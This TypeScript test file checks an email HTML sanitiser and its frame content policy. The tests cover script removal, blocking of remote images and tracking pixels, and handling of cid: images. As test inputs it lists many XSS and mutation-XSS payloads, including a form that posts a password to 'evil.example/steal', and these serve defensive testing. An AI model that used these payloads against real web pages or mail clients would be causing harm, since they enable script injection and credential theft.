import { frameContentPolicy, sanitiseMailHtml } from "./mailHtmlPolicy";

const blockedByDefault = { allowRemote: false };

/** The cleaned mail parsed again the way the frame will parse it. */
function reparsed(html: string): Document {
  return new DOMParser().parseFromString(`<!doctype html><html><body>${html}</body></html>`, "text/html");
}

function everything(document: Document): Element[] {
  return Array.from(document.querySelectorAll("*"));
}

function assertInert(html: string) {
  const document = reparsed(html);
  for (const element of everything(document)) {
    for (const attribute of Array.from(element.attributes)) {
      expect(attribute.name, `${element.tagName} ${attribute.name}`).not.toMatch(/^on/i);
      expect(attribute.value, `${element.tagName} ${attribute.name}`).not.toMatch(/^\s*(?:javascript|vbscript|data:text)/i);
    }
  }
  expect(document.querySelector("script, iframe, frame, object, embed, base, meta, link, form, input, button, svg, math, textarea")).toBeNull();
  return document;
}

describe("hostile markup is neutralised", () => {
  it.each([
    ["script tag", `<p>Hej</p><script>window.parent.pwned = 1</script>`],
    ["event handler", `<img src="x" onerror="alert(1)"><div onmouseover="alert(1)">hover</div>`],
    ["body onload", `<body onload="alert(1)"><p>x</p></body>`],
    ["javascript link", `<a href="javascript:alert(1)">klik</a><a href=" JaVaScRiPt:alert(1)">2</a>`],
    ["entity-encoded javascript link", `<a href="&#106;avascript:alert(1)">klik</a>`],
    ["data document link", `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">klik</a>`],
    ["vbscript link", `<a href="vbscript:msgbox(1)">klik</a>`],
    ["svg script", `<svg><script>alert(1)</script><circle onload="alert(1)"/></svg>`],
    ["svg animate href", `<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>`],
    ["mathml link", `<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>`],
    ["base tag", `<base href="https://evil.example/"><a href="/login">x</a>`],
    ["meta refresh", `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
    ["form", `<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>`],
    ["nested iframe", `<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>`],
    ["object and embed", `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">`],
    ["mXSS through style in svg", `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`],
    ["mXSS through mathml table", `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">`],
    ["mXSS through noscript", `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`],
    ["mXSS through form nesting", `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>`],
  ])("%s", (_name, hostile) => {
    assertInert(sanitiseMailHtml(hostile, blockedByDefault).html);
  });

  it("keeps safe links and sends them out of the frame", () => {
    const document = assertInert(
      sanitiseMailHtml(`<a href="https://shop.dk/ordre">Ordre</a> <a href="mailto:lene@bageriet.dk">Lene</a> <a href="tel:123">Ring</a>`, blockedByDefault).html,
    );
    const links = Array.from(document.querySelectorAll("a"));
    expect(links.map((link) => link.getAttribute("href"))).toEqual(["https://shop.dk/ordre", "mailto:lene@bageriet.dk", null]);
    expect(links[0].getAttribute("target")).toBe("_blank");
    expect(links[0].getAttribute("rel")).toBe("noopener noreferrer");
  });

  it.each([
    ["expression()", `<div style="width: expression(alert(1))">x</div>`, /expression/i],
    ["-moz-binding", `<div style="-moz-binding: url(https://evil.example/x.xml#x)">x</div>`, /binding|evil/i],
    ["@import in a style sheet", `<style>@import url(https://evil.example/x.css); p { color: red }</style><p>x</p>`, /@import|evil/i],
    ["@import of a bare string", `<style>@import "https://evil.example/x.css"; p { color: red }</style><p>x</p>`, /@import|evil/i],
  ])("CSS code and imports: %s", (_name, hostile, forbidden) => {
    const { html } = sanitiseMailHtml(hostile, { allowRemote: true });
    expect(html).not.toMatch(forbidden);
  });
});

describe("remote content waits for Show images", () => {
  const remoteLoads: [string, string][] = [
    ["img src", `<img src="https://tracker.example/open.png" alt="Logo">`],
    ["protocol-relative src", `<img src="//tracker.example/open.png">`],
    ["srcset", `<img srcset="https://tracker.example/a.png 1x, https://tracker.example/b.png 2x">`],
    ["background attribute", `<table background="https://tracker.example/bg.png"><tr><td>x</td></tr></table>`],
    ["css url in style attribute", `<div style="background-image: url('https://tracker.example/bg.png')">x</div>`],
    ["css image-set", `<div style="background-image: image-set('https://tracker.example/a.png' 1x)">x</div>`],
    ["css font in style sheet", `<style>@font-face { font-family: X; src: url(https://tracker.example/f.woff) }</style>`],
    ["video poster", `<video poster="https://tracker.example/p.png"></video>`],
    ["picture source", `<picture><source srcset="https://tracker.example/a.webp"><img alt="x"></picture>`],
  ];

  it.each(remoteLoads)("%s is held back and reported", (_name, html) => {
    const result = sanitiseMailHtml(html, blockedByDefault);
    expect(result.html).not.toContain("tracker.example");
    expect(result.remoteBlocked).toBe(true);
  });

  it("shows remote images and backgrounds once allowed", () => {
    const result = sanitiseMailHtml(
      `<img src="https://cdn.example/logo.png"><table background="https://cdn.example/bg.png"><tr><td>x</td></tr></table>`,
      { allowRemote: true },
    );
    const document = reparsed(result.html);
    expect(document.querySelector("img")?.getAttribute("src")).toBe("https://cdn.example/logo.png");
    expect(document.querySelector("table")?.getAttribute("style")).toContain("https://cdn.example/bg.png");
  });

  it("never loads tracking pixels, not even once allowed", () => {
    for (const allowRemote of [false, true]) {
      const result = sanitiseMailHtml(
        `<p>Nyhedsbrev</p><img src="https://tracker.example/p.gif" width="1" height="1"><img src="https://t.example/q" width="0">`,
        { allowRemote },
      );
      expect(result.html).not.toContain("example");
      // Nothing worth showing was held back, so no "Show images" for a pixel alone.
      expect(result.remoteBlocked).toBe(false);
    }
  });

  it("shows cid: images from the message's own attachments and inline data images at once", () => {
    const inlineImages = new Map([["logo@bageriet", "blob:app/1234"]]);
    const pixel = "data:image/png;base64,iVBORw0KGgo=";
    const result = sanitiseMailHtml(
      `<img src="cid:logo@bageriet"><img src="cid:unknown@x"><img src="${pixel}"><img src="data:image/svg+xml,<svg onload=alert(1)>">`,
      { allowRemote: false, inlineImages },
    );
    const sources = Array.from(reparsed(result.html).querySelectorAll("img")).map((image) => image.getAttribute("src"));
    expect(sources).toEqual(["blob:app/1234", null, pixel, null]);
    expect(result.remoteBlocked).toBe(false);
  });

  it("reports nothing blocked for mail without remote content", () => {
    expect(sanitiseMailHtml(`<p style="color: #333">Hej <b>Anna</b></p>`, blockedByDefault)).toEqual({
      html: `<p style="color: #333">Hej <b>Anna</b></p>`,
      remoteBlocked: false,
    });
  });
});

describe("the frame's own policy", () => {
  it("allows no script, form or remote load until images are shown", () => {
    const policy = frameContentPolicy(false);
    expect(policy).toContain("default-src 'none'");
    expect(policy).toContain("script-src 'none'");
    expect(policy).toContain("form-action 'none'");
    expect(policy).not.toMatch(/https?:/);
    expect(frameContentPolicy(true)).toMatch(/img-src [^;]*https:/);
    expect(frameContentPolicy(true)).toContain("script-src 'none'");
  });
});
